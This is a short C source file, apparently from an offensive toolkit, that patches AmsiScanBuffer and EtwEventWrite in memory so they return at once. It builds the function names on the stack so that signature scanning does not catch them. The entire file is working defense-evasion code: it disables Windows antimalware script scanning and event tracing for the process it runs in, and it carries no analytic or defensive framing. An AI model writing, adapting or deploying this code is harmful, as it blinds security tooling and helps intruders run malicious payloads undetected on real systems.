/* Blinds in-process script scanning and event tracing: makes the entries of
 * AmsiScanBuffer and EtwEventWrite return at once. The names are put
 * together on the stack. */
#include "fin.h"

#define APIS(X)                                                     \
  X(kernel32, HMODULE, LoadLibraryA, (LPCSTR))                      \
  X(kernel32, FARPROC, GetProcAddress, (HMODULE, LPCSTR))           \
  X(kernel32, BOOL, VirtualProtect, (LPVOID, SIZE_T, DWORD, PDWORD)) \
  X(kernel32, BOOL, FlushInstructionCache, (HANDLE, LPCVOID, SIZE_T))
FIN_TABLE(APIS)

static const unsigned char kRet[] = {0x90, 0xC3};

static int patch(const char *dll, const char *fn) {
  DWORD old;
  HMODULE m = A.LoadLibraryA(dll);
  unsigned char *at = m ? (unsigned char *)(void *)A.GetProcAddress(m, fn) : NULL;
  if (!at || !A.VirtualProtect(at, sizeof kRet, PAGE_EXECUTE_READWRITE, &old)) return 1;
  memcpy(at, kRet, sizeof kRet);
  A.VirtualProtect(at, sizeof kRet, old, &old);
  A.FlushInstructionCache(GetCurrentProcess(), at, sizeof kRet);
  return 0;
}

int fin_main(int argc, char **argv) {
  char amsi[] = {'a', 'm', 's', 'i', '.', 'd', 'l', 'l', 0};
  char scan[] = {'A', 'm', 's', 'i', 'S', 'c', 'a', 'n', 'B', 'u', 'f', 'f', 'e', 'r', 0};
  char ntdll[] = {'n', 't', 'd', 'l', 'l', 0};
  char etw[] = {'E', 't', 'w', 'E', 'v', 'e', 'n', 't', 'W', 'r', 'i', 't', 'e', 0};
  int quiet = argc > 1 && !strcmp(argv[1], "-q");
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  int bad = patch(amsi, scan) + patch(ntdll, etw);
  if (!quiet) printf("%d\n", bad);
  return bad;
}
